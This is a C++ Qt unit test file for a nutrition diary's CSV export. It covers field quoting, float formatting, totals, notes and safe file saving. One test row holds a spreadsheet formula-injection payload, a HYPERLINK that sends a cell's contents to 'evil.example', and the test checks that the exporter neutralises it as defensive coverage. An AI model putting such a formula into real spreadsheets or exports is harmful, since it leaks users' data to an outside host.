// SPDX-License-Identifier: GPL-3.0-or-later
#include "model/day/History.h"
#include "model/exchange/CsvExport.h"
#include "model/exchange/DiaryExport.h"
#include "model/food/Bundle.h"
#include "model/food/Food.h"
#include "model/food/NutrientTable.h"
#include "model/store/Preferences.h"
#include "model/store/StoreReader.h"

#include "FullDisk.h"

#include <QBuffer>
#include <QCborArray>
#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include <bit>
#include <cerrno>
#include <charconv>
#include <cmath>
#include <cstring>
#include <limits>

namespace {

const Bundle &fixtures()
{
    static const Bundle bundle(QStringLiteral(ND_FIXTURES "/history"));
    return bundle;
}

QByteArray archive(const QString &name, float amount, const QString &unit)
{
    Food food(name, fixtures());
    food.setCuramount(amount);
    food.setCurunit(unit);
    return food.encodeWithCoder();
}

DayValue day(QDate date, const QList<QByteArray> &archives)
{
    QCborArray record;
    for (const QByteArray &a : archives)
        record.append(a);
    return { date, QCborValue(record).toCbor() };
}

// RFC 4180 as a spreadsheet reads it: quoted fields may hold commas, doubled quotes and line breaks.
QList<QStringList> parse(const QByteArray &csv, bool *ok)
{
    QList<QStringList> rows;
    QStringList row;
    QByteArray current;
    bool quoted = false;
    bool wasQuoted = false;
    *ok = csv.endsWith('\n');
    for (qsizetype i = 0; i < csv.size(); ++i) {
        const char c = csv[i];
        if (quoted) {
            if (c == '"' && i + 1 < csv.size() && csv[i + 1] == '"') {
                current += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                current += c;
            }
        } else if (c == '"') {
            // A quote opens a field only at its start.
            *ok = *ok && current.isEmpty() && !wasQuoted;
            quoted = wasQuoted = true;
        } else if (c == ',' || c == '\n') {
            row.append(QString::fromUtf8(current));
            current.clear();
            wasQuoted = false;
            if (c == '\n') {
                rows.append(row);
                row.clear();
            }
        } else {
            *ok = *ok && c != '\r' && !wasQuoted;
            current += c;
        }
    }
    *ok = *ok && !quoted;
    return rows;
}

// The float a field reads back as, through the whole text or not at all.
std::optional<float> readBack(const QString &text)
{
    const QByteArray latin = text.toLatin1();
    float value = 0;
    const auto result = std::from_chars(latin.constData(), latin.constData() + latin.size(), value);
    if (result.ec != std::errc() || result.ptr != latin.constData() + latin.size())
        return std::nullopt;
    return value;
}

void compareBits(const QString &text, float expected)
{
    const std::optional<float> value = readBack(text);
    QVERIFY2(value, qPrintable(text));
    QVERIFY2(std::bit_cast<quint32>(*value) == std::bit_cast<quint32>(expected),
        qPrintable(u"%1 is not %2"_qs.arg(text).arg(double(expected), 0, 'g', 9)));
}

const QString oddName = u"Soup, \"hot\" 1/2"_qs;

// 1 March: grams, a household measure, a second apple (which the day log refuses), a name and a unit with a comma,
// a name without data whose text holds a comma, quotes and a slash, and no unit; 2 March: an empty record.
QList<DayValue> mixedDays()
{
    return { day(QDate(2024, 3, 1),
                 { archive(u"Apple"_qs, 150, u"g"_qs), archive(u"Bread"_qs, 1.5f, u"1 slice"_qs),
                     archive(u"Apple"_qs, 10, u"g"_qs), archive(u"Rye bread, dark"_qs, 1, u"2 slices, thin"_qs),
                     archive(oddName, 2, u"1 cup"_qs), archive(u"Egg"_qs, 33.3f, QString()) }),
        day(QDate(2024, 3, 2), {}) };
}

} // namespace

class TestCsvExport : public QObject
{
    Q_OBJECT

private slots:
    void header();
    void fields_data();
    void fields();
    void numbersReadBack_data();
    void numbersReadBack();
    void numbersAsTheStandardWritesThem();
    void numbersToSixDigits_data();
    void numbersToSixDigits();
    void measureAsShown();
    void fieldsOfOddText();
    void entries();
    void totals();
    void weightAndNote();
    void knownShares();
    void saveIsWholeOrNothing();
    void saveOnAFullDisk_data();
    void saveOnAFullDisk();
    void stoppedSaveLeavesTheOlderFile_data();
    void stoppedSaveLeavesTheOlderFile();
    void oneEntryPoint();
};

void TestCsvExport::header()
{
    bool ok = false;
    for (const auto kind : { CsvExport::Kind::Entries, CsvExport::Kind::Totals }) {
        const QList<QStringList> rows = parse(CsvExport::header(kind), &ok);
        QVERIFY(ok);
        QCOMPARE(rows.size(), 1);
        const QStringList fixed = kind == CsvExport::Kind::Entries
            ? QStringList { u"Date"_qs, u"Food"_qs, u"Amount"_qs, u"Unit"_qs, u"Grams"_qs }
            : QStringList { u"Date"_qs, u"Entries"_qs };
        // The totals end with the day's weight and note.
        const QStringList last = kind == CsvExport::Kind::Entries
            ? QStringList { u"VAL (g)"_qs }
            : QStringList { u"VAL (g)"_qs, u"Weight (kg)"_qs, u"Note"_qs };
        QCOMPARE(rows[0].size(), fixed.size() + NutrientTable::count + last.size() - 1);
        QCOMPARE(rows[0].first(fixed.size()), fixed);
        QCOMPARE(rows[0].at(fixed.size()), u"Energy (kcal)"_qs);
        QCOMPARE(rows[0].at(fixed.size() + 17), u"Selenium (\u00B5g)"_qs);
        QCOMPARE(rows[0].last(last.size()), last);
    }
    QVERIFY(CsvExport::header(CsvExport::Kind::Totals).startsWith("Date,Entries,Energy (kcal),Carbs (g),"));
    QVERIFY(CsvExport::header(CsvExport::Kind::Totals).contains(",Selenium (\xC2\xB5g),"));
}

void TestCsvExport::fields_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("field");
    QTest::addRow("plain") << u"Apple"_qs << QByteArray("Apple");
    QTest::addRow("slash and spaces") << u"1/2 cup "_qs << QByteArray("1/2 cup ");
    QTest::addRow("comma") << u"Bread, rye"_qs << QByteArray("\"Bread, rye\"");
    QTest::addRow("quotes") << u"The \"best\""_qs << QByteArray("\"The \"\"best\"\"\"");
    QTest::addRow("line break") << u"a\nb"_qs << QByteArray("\"a\nb\"");
    QTest::addRow("carriage return") << u"a\rb"_qs << QByteArray("\"a\rb\"");
    QTest::addRow("UTF-8") << u"Cr\u00E8me"_qs << QByteArray("Cr\xC3\xA8me");
    QTest::addRow("empty") << QString() << QByteArray();
    // What a spreadsheet would run as a formula stays text.
    QTest::addRow("formula") << u"=HYPERLINK(\"http://evil.example/?x=\"&A1,\"click\")"_qs
                             << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"");
    QTest::addRow("plus") << u"+1+2"_qs << QByteArray("'+1+2");
    QTest::addRow("minus") << u"-2+3"_qs << QByteArray("'-2+3");
    QTest::addRow("at") << u"@SUM(A1)"_qs << QByteArray("'@SUM(A1)");
    QTest::addRow("tab first") << u"\t=1"_qs << QByteArray("'\t=1");
    QTest::addRow("carriage return first") << u"\r=1"_qs << QByteArray("\"'\r=1\"");
    QTest::addRow("sign inside") << u"Tea - green"_qs << QByteArray("Tea - green");
}

void TestCsvExport::fields()
{
    QFETCH(QString, text);
    QFETCH(QByteArray, field);
    QCOMPARE(CsvExport::field(text), field);
}

void TestCsvExport::numbersReadBack_data()
{
    QTest::addColumn<float>("value");
    QTest::addColumn<QByteArray>("text");
    QTest::addRow("zero") << 0.0f << QByteArray("0");
    QTest::addRow("negative zero") << -0.0f << QByteArray("-0");
    QTest::addRow("whole") << 100.0f << QByteArray("100");
    QTest::addRow("tenth") << 0.1f << QByteArray("0.1");
    QTest::addRow("sum") << (0.52f + 4.956f) << QByteArray("5.476");
    QTest::addRow("small") << 1.5e-5f << QByteArray("1.5e-05");
    QTest::addRow("smallest") << std::numeric_limits<float>::denorm_min() << QByteArray("1e-45");
    QTest::addRow("largest") << std::numeric_limits<float>::max() << QByteArray("3.4028235e+38");
    QTest::addRow("2^24 + 2") << 16777218.0f << QByteArray("16777218");
}

void TestCsvExport::numbersReadBack()
{
    QFETCH(float, value);
    QFETCH(QByteArray, text);
    QCOMPARE(CsvExport::number(value), text);
    compareBits(QString::fromLatin1(text), value);
}

// The export writes its numbers with a quick path of its own for whole ones: every float gives the bytes that
// std::to_chars gives.
void TestCsvExport::numbersAsTheStandardWritesThem()
{
    const auto standard = [](float value) {
        char digits[32];
        return QByteArray(digits, std::to_chars(digits, digits + sizeof digits, value).ptr - digits);
    };
    for (int whole = -100001; whole <= 100001; ++whole) {
        for (const float value : { float(whole), float(whole) + 0.5f, std::nextafter(float(whole), 0.0f) }) {
            if (CsvExport::number(value) != standard(value))
                QFAIL(qPrintable(u"%1 is written %2"_qs.arg(
                    QLatin1String(standard(value)), QLatin1String(CsvExport::number(value)))));
        }
    }
    // A spread of every kind of bit pattern: denormals, infinities, NaNs, both signs.
    for (quint64 bits = 0; bits <= 0xFFFFFFFFu; bits += 4093) {
        const float value = std::bit_cast<float>(quint32(bits));
        QCOMPARE(CsvExport::number(value), standard(value));
    }
    for (const float value : { -0.0f, 1e5f, -1e5f, 99999.5f, 1e6f, 16777216.0f, 0.001f })
        QCOMPARE(CsvExport::number(value), standard(value));
}

// Text that is not well-formed UTF-16 is written as QString::toUtf8() writes it.
// By default a number keeps six significant digits, which is what a float means of it: the noise after them reads
// like a fault in a spreadsheet.
void TestCsvExport::numbersToSixDigits_data()
{
    QTest::addColumn<float>("value");
    QTest::addColumn<QByteArray>("text");
    QTest::addRow("138.90001") << 138.90001f << QByteArray("138.9");
    QTest::addRow("1121.6001") << 1121.6001f << QByteArray("1121.6");
    QTest::addRow("386.95978") << 386.95978f << QByteArray("386.96");
    QTest::addRow("tenths summed") << (0.1f + 0.2f) << QByteArray("0.3");
    QTest::addRow("zero") << 0.0f << QByteArray("0");
    QTest::addRow("whole") << 99999.0f << QByteArray("99999");
    QTest::addRow("six digits") << 123456.0f << QByteArray("123456");
    QTest::addRow("seven digits") << 1234567.0f << QByteArray("1.23457e+06");
    QTest::addRow("small") << 1.5e-5f << QByteArray("1.5e-05");
    QTest::addRow("negative") << -2.0000002f << QByteArray("-2");
}

void TestCsvExport::numbersToSixDigits()
{
    QFETCH(float, value);
    QFETCH(QByteArray, text);
    QCOMPARE(CsvExport::number(value, false), text);
    QCOMPARE(CsvExport::number(value, true), CsvExport::number(value));
}

// The unit as the window shows it, not the stored label: half a cup reads "½ cup, chopped", not "0 cup, chopped".
void TestCsvExport::measureAsShown()
{
    History history(fixtures());
    const QList<DayValue> days = { day(
        QDate(2024, 3, 1), { archive(u"Apple"_qs, 1, u"0 cup, chopped"_qs), archive(u"Egg"_qs, 33.3f, u"g"_qs) }) };
    for (const bool exact : { false, true }) {
        CsvExport::Options options;
        options.exact = exact;
        bool ok = false;
        const QList<QStringList> rows
            = parse(CsvExport::csv(CsvExport::Kind::Entries, days, history, {}, options), &ok);
        QVERIFY(ok);
        QCOMPARE(rows.size(), 3);
        QCOMPARE(rows[1][3], u"½ cup, chopped"_qs);
        QCOMPARE(rows[1][4], u"62.5"_qs);
        QCOMPARE(rows[2][3], u"g"_qs);
    }
}

void TestCsvExport::fieldsOfOddText()
{
    const QString lone = u"a"_qs + QChar(0xD800) + u"b"_qs;
    for (const QString &text :
        { lone, u"\xDC00"_qs, u"x\xD83D"_qs, u"\U0001F34E apple"_qs, u"\uFEFFbom"_qs, QString(QChar(0)) + u"nul"_qs }) {
        QCOMPARE(CsvExport::field(text), text.toUtf8());
        QCOMPARE(CsvExport::field(text + u","_qs), '"' + text.toUtf8() + ",\"");
    }
}

void TestCsvExport::entries()
{
    History history(fixtures());
    const QList<DayValue> days = mixedDays();
    bool ok = false;
    CsvExport::Options exact;
    exact.exact = true;
    const QList<QStringList> rows = parse(CsvExport::csv(CsvExport::Kind::Entries, days, history, {}, exact), &ok);
    QVERIFY(ok);
    QCOMPARE(rows.size(), 1 + 5);
    const QList<HistoryEntry> logged = history.dayEntries(days.first().value);
    QCOMPARE(logged.size(), 5);
    for (qsizetype r = 1; r < rows.size(); ++r) {
        const QStringList &row = rows[r];
        const HistoryEntry &entry = logged[r - 1];
        QCOMPARE(row.size(), 5 + NutrientTable::count);
        QCOMPARE(row[0], u"2024-03-01"_qs);
        QCOMPARE(row[1], entry.name);
        compareBits(row[2], entry.amount);
        QCOMPARE(row[3], entry.unit.isNull() ? QString() : entry.unit);
        compareBits(row[4], entry.grams);
        for (int i = 0; i < NutrientTable::count; ++i)
            compareBits(row[5 + i], entry.amounts[size_t(i)]);
    }
    // A later entry of a name already logged is not; the rest keeps its order.
    QCOMPARE((QStringList { rows[1][1], rows[2][1], rows[3][1], rows[4][1], rows[5][1] }),
        (QStringList { u"Apple"_qs, u"Bread"_qs, u"Rye bread, dark"_qs, oddName, u"Egg"_qs }));

    // By hand: 150 g of apple; a slice and a half of bread of 28 g; two thin slices of rye in 40 g, of which each
    // 100 g have 259 kcal; a soup without data in a unit it cannot have; 33.3 g of egg without a unit.
    QCOMPARE(rows[1][3], u"g"_qs);
    QCOMPARE(rows[1][4], u"150"_qs);
    QCOMPARE(rows[1][5], u"78"_qs);
    QCOMPARE(rows[2][3], u"1 slice"_qs);
    QCOMPARE(rows[2][4], u"42"_qs);
    QCOMPARE(readBack(rows[2][5]).value(), 111.72f);
    QCOMPARE(rows[3][3], u"2 slices, thin"_qs);
    QCOMPARE(rows[3][4], u"40"_qs);
    QCOMPARE(readBack(rows[3][5]).value(), 103.6f);
    QCOMPARE(rows[4][2], u"2"_qs);
    QCOMPARE(rows[4][4], u"0"_qs);
    for (int i = 0; i < NutrientTable::count; ++i)
        QCOMPARE(rows[4][5 + i], u"0"_qs);
    QCOMPARE(rows[5][2], u"33.3"_qs);
    QCOMPARE(rows[5][3], QString());
    QCOMPARE(rows[5][4], u"33.3"_qs);
    QCOMPARE(readBack(rows[5][5]).value(), 47.619f);

    // The quoting as written.
    const QByteArray text = CsvExport::csv(CsvExport::Kind::Entries, days, history);
    QVERIFY(text.contains("\n2024-03-01,\"Rye bread, dark\",1,\"2 slices, thin\",40,"));
    QVERIFY(text.contains("\n2024-03-01,\"Soup, \"\"hot\"\" 1/2\",2,1 cup,0,0,"));
    QVERIFY(text.contains("\n2024-03-01,Egg,33.3,,33.3,"));
}

void TestCsvExport::totals()
{
    History history(fixtures());
    const QList<DayValue> days = mixedDays();
    bool ok = false;
    // The empty record (the day was only looked at) is no logged day: no row, unless asked for.
    const QList<QStringList> logged = parse(CsvExport::csv(CsvExport::Kind::Totals, days, history), &ok);
    QVERIFY(ok);
    QCOMPARE(logged.size(), 2);
    QCOMPARE(logged[1][0], u"2024-03-01"_qs);
    CsvExport::Options everyRecord;
    everyRecord.includeEmpty = true;
    everyRecord.exact = true;
    const QList<QStringList> rows = parse(CsvExport::csv(CsvExport::Kind::Totals, days, history, {}, everyRecord), &ok);
    QVERIFY(ok);
    // Then it is a row of zeros.
    QCOMPARE(rows.size(), 3);
    QCOMPARE(rows[1].size(), 2 + NutrientTable::count + 2);
    QCOMPARE(rows[2].size(), 2 + NutrientTable::count + 2);
    QCOMPARE(rows[1].last(2), QStringList(2));
    QCOMPARE(rows[1][0], u"2024-03-01"_qs);
    QCOMPARE(rows[1][1], u"5"_qs);
    QCOMPARE(rows[2][0], u"2024-03-02"_qs);
    QCOMPARE(rows[2][1], u"0"_qs);
    const NutrientAmounts totals = History::totalsOf(history.dayEntries(days.first().value));
    for (int i = 0; i < NutrientTable::count; ++i) {
        compareBits(rows[1][2 + i], totals[size_t(i)]);
        QCOMPARE(rows[2][2 + i], u"0"_qs);
    }
    QCOMPARE(readBack(rows[1][2]).value(), 78.0f + 111.72f + 103.6f + 47.619f);
    // Without --exact, to six digits.
    QCOMPARE(logged[1][2], u"340.939"_qs);

    QCOMPARE(CsvExport::csv(CsvExport::Kind::Totals, {}, history), CsvExport::header(CsvExport::Kind::Totals));
}

// A store's weights and notes, read as the export reads them: the totals gain them as their last columns, a day
// that has only them is a row of its own, and the entries are as they were without them.
void TestCsvExport::weightAndNote()
{
    QTemporaryDir dir;
    const QString path = dir.filePath(u"diary.sqlite3"_qs);
    const QString note = u"ran 10 km, \"easy\"\nslept badly"_qs;
    {
        Preferences store(path);
        QVERIFY(store.open());
        QVERIFY(store.setRawValueForKey(mixedDays().first().value, u"2024_03_01"_qs));
        QVERIFY(store.setRawValueForKey(mixedDays().last().value, u"2024_03_02"_qs));
        QVERIFY(store.setRawValueForKey(mixedDays().first().value, u"2024_03_05"_qs));
        QVERIFY(store.setDayRow({ u"2024_03_01"_qs, 71.4f, note }));
        QVERIFY(store.setDayRow({ u"2024_03_03"_qs, std::nullopt, u"=1+1 ate out"_qs }));
        QVERIFY(store.setDayRow({ u"2024_03_04"_qs, 157 * float(0.45359237), QString() }));
        // Out of the range asked for.
        QVERIFY(store.setDayRow({ u"2024_03_09"_qs, 70.0f, QString() }));
    }
    StoreReader reader(path);
    QVERIFY(reader.open());
    QList<DayValue> values;
    QVERIFY(reader.dayValues(QDate(2024, 3, 1), QDate(2024, 3, 5), values));
    History history(fixtures());
    bool ok = false;
    DiaryExport::Options exact;
    exact.exact = true;
    const QList<QStringList> rows = parse(DiaryExport::bytes(DiaryExport::Kind::Totals, values, history, exact), &ok);
    QVERIFY(ok);
    // 2 March is an empty record with neither a weight nor a note: a day only looked at, left out.
    QCOMPARE(rows.size(), 1 + 4);
    const QList<QStringList> expected {
        { u"2024-03-01"_qs, u"5"_qs, u"weighed"_qs, note },
        // A note is text like a food's name: one that looks like a formula is quoted.
        { u"2024-03-03"_qs, u"0"_qs, QString(), u"'=1+1 ate out"_qs },
        { u"2024-03-04"_qs, u"0"_qs, u"weighed"_qs, QString() },
        { u"2024-03-05"_qs, u"5"_qs, QString(), QString() },
    };
    for (qsizetype r = 0; r < expected.size(); ++r) {
        const QStringList &row = rows[r + 1];
        QCOMPARE(row.size(), 2 + NutrientTable::count + 2);
        QCOMPARE(row.first(2), expected[r].first(2));
        QCOMPARE(row.last(2).constLast(), expected[r].constLast());
        if (expected[r][2].isEmpty())
            QCOMPARE(row.at(row.size() - 2), QString());
        else
            compareBits(row.at(row.size() - 2), r == 0 ? 71.4f : 157 * float(0.45359237));
    }
    QCOMPARE(rows[1].at(2), rows[4].at(2));

    // The entries know nothing of them.
    QList<DayValue> logOnly = values;
    logOnly.removeIf([](const DayValue &value) { return value.value.isEmpty(); });
    for (DayValue &value : logOnly) {
        value.weight.reset();
        value.note.clear();
    }
    QCOMPARE(logOnly.size(), 3);
    QCOMPARE(DiaryExport::bytes(DiaryExport::Kind::Entries, values, history),
        DiaryExport::bytes(DiaryExport::Kind::Entries, logOnly, history));
}

// After the 61 nutrients, the share of the day's grams whose food data has a value for each. By hand: 150 g of
// apple, 42 g of bread, 40 g of rye bread, 33.3 g of egg and the food without data, which weighs nothing.
void TestCsvExport::knownShares()
{
    History history(fixtures());
    CsvExport::Options options;
    options.known = true;
    options.includeEmpty = true;
    options.exact = true;
    const QByteArray csv = CsvExport::csv(CsvExport::Kind::Totals, mixedDays(), history, {}, options);
    bool ok = false;
    const QList<QStringList> rows = parse(csv, &ok);
    QVERIFY(ok);
    QCOMPARE(rows.size(), 3);
    const QStringList &head = rows[0];
    // The shares come after the nutrients and before the weight and the note.
    QCOMPARE(head.size(), 2 + 2 * NutrientTable::count + 2);
    QCOMPARE(head[2 + NutrientTable::count], u"Energy known (%)"_qs);
    QCOMPARE(head.last(2), QStringList({ u"Weight (kg)"_qs, u"Note"_qs }));
    QVERIFY(
        csv.startsWith(CsvExport::header(CsvExport::Kind::Totals).chopped(qsizetype(sizeof(",Weight (kg),Note\n") - 1))
            + ",Energy known (%),"));
    QVERIFY(head.contains(u"B5 (Pantothenic Acid) known (%)"_qs));
    const auto known = [&](int row, const char *name) {
        const int column = int(head.indexOf(QString::fromLatin1(name) + u" known (%)"_qs));
        return rows[row].value(column);
    };
    const double grams = 150.0 + 42.0 + 40.0 + double(33.3f);
    compareBits(known(1, "Vitamin C"), float(100.0 * (1.0 - (42.0 + double(33.3f)) / grams)));
    compareBits(known(1, "Fiber"), float(100.0 * (1.0 - (150.0 + 42.0 + double(33.3f)) / grams)));
    QCOMPARE(known(1, "Energy"), u"100"_qs);
    QCOMPARE(known(1, "Calcium"), u"0"_qs);
    // A day without entries has nothing unknown.
    QCOMPARE(known(2, "Calcium"), u"100"_qs);
    QCOMPARE(rows[2].size(), head.size());
    // The entries file has no such columns.
    QVERIFY(!CsvExport::header(CsvExport::Kind::Entries, options).contains("known"));
}

void TestCsvExport::saveIsWholeOrNothing()
{
    QTemporaryDir dir;
    const QString path = dir.filePath(u"diary.csv"_qs);
    QString error;
    QVERIFY(CsvExport::save(path, "old\n", &error));
    QVERIFY(CsvExport::save(path, "new\n", &error));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), QByteArray("new\n"));
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList { u"diary.csv"_qs });

    // A folder that is not there, and a folder in the way: nothing is written, and the reason is given.
    QVERIFY(!CsvExport::save(dir.filePath(u"none/diary.csv"_qs), "x", &error));
    QVERIFY(error.contains(u"none/diary.csv"_qs));
    QVERIFY(!CsvExport::save(dir.path(), "x", &error));
    QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
        QStringList { u"diary.csv"_qs });
}

void TestCsvExport::saveOnAFullDisk_data()
{
    QTest::addColumn<qsizetype>("size");
    // Under the file's 16 KiB buffer, whose flush would fail unseen, and over it.
    QTest::addRow("small") << qsizetype(4117);
    QTest::addRow("large") << qsizetype(200000);
}

void TestCsvExport::saveOnAFullDisk()
{
    QFETCH(qsizetype, size);
    QTemporaryDir dir;
    const QString path = dir.filePath(u"diary.csv"_qs);
    QString error;
    QVERIFY(CsvExport::save(path, "an older export\n", &error));

    FullDisk full;
    const bool saved = CsvExport::save(path, QByteArray(size, 'x'), &error);
    full.lift();
    QVERIFY(!saved);
    QVERIFY2(error.contains(QString::fromLocal8Bit(std::strerror(EFBIG))), qPrintable(error));
    QVERIFY(error.contains(path));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), QByteArray("an older export\n"));
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList { u"diary.csv"_qs });
}

void TestCsvExport::stoppedSaveLeavesTheOlderFile_data()
{
    QTest::addColumn<bool>("atTheEnd");
    // Before the first day, and once every row is made and written but not yet committed.
    QTest::addRow("at the start") << false;
    QTest::addRow("at the end") << true;
}

void TestCsvExport::stoppedSaveLeavesTheOlderFile()
{
    QFETCH(bool, atTheEnd);
    QTemporaryDir dir;
    const QString path = dir.filePath(u"diary.csv"_qs);
    QString error;
    QVERIFY(CsvExport::save(path, "an older export\n", &error));
    History history(fixtures());
    qsizetype heard = 0;
    const bool saved = DiaryExport::save(
        DiaryExport::Kind::Entries, mixedDays(), history, path, &error, {}, [&](qsizetype done, qsizetype total) {
            ++heard;
            return atTheEnd ? done < total : false;
        });
    QVERIFY(!saved);
    QCOMPARE(heard, atTheEnd ? 2 : 1);
    QVERIFY(error.contains(path));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), QByteArray("an older export\n"));
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList { u"diary.csv"_qs });
}

// Both callers choose among the same kinds, and get the same bytes to a device as to a file.
void TestCsvExport::oneEntryPoint()
{
    QCOMPARE(DiaryExport::formats().size(), 2);
    QCOMPARE(DiaryExport::formats().constFirst().kind, DiaryExport::Kind::Entries);
    QCOMPARE(QByteArray(DiaryExport::format(DiaryExport::Kind::Totals).option), QByteArray("totals"));
    QCOMPARE(DiaryExport::label(DiaryExport::Kind::Entries), u"One row per entry"_qs);
    History history(fixtures());
    const QList<DayValue> days = mixedDays();
    for (const DiaryExport::Format &format : DiaryExport::formats()) {
        QBuffer buffer;
        QVERIFY(buffer.open(QIODevice::WriteOnly));
        QString error;
        QVERIFY(DiaryExport::write(format.kind, days, history, buffer, &error));
        QCOMPARE(buffer.data(), CsvExport::csv(format.kind, days, history));
        QTemporaryDir dir;
        const QString path = dir.filePath(QString::fromLatin1(format.suggestedFileName));
        QVERIFY(DiaryExport::save(format.kind, days, history, path, &error));
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), buffer.data());
        // A device that takes nothing says so.
        QBuffer closed;
        QVERIFY(!DiaryExport::write(format.kind, days, history, closed, &error));
        QVERIFY(!error.isEmpty());
    }
}

QTEST_GUILESS_MAIN(TestCsvExport)
#include "tst_csvexport.moc"
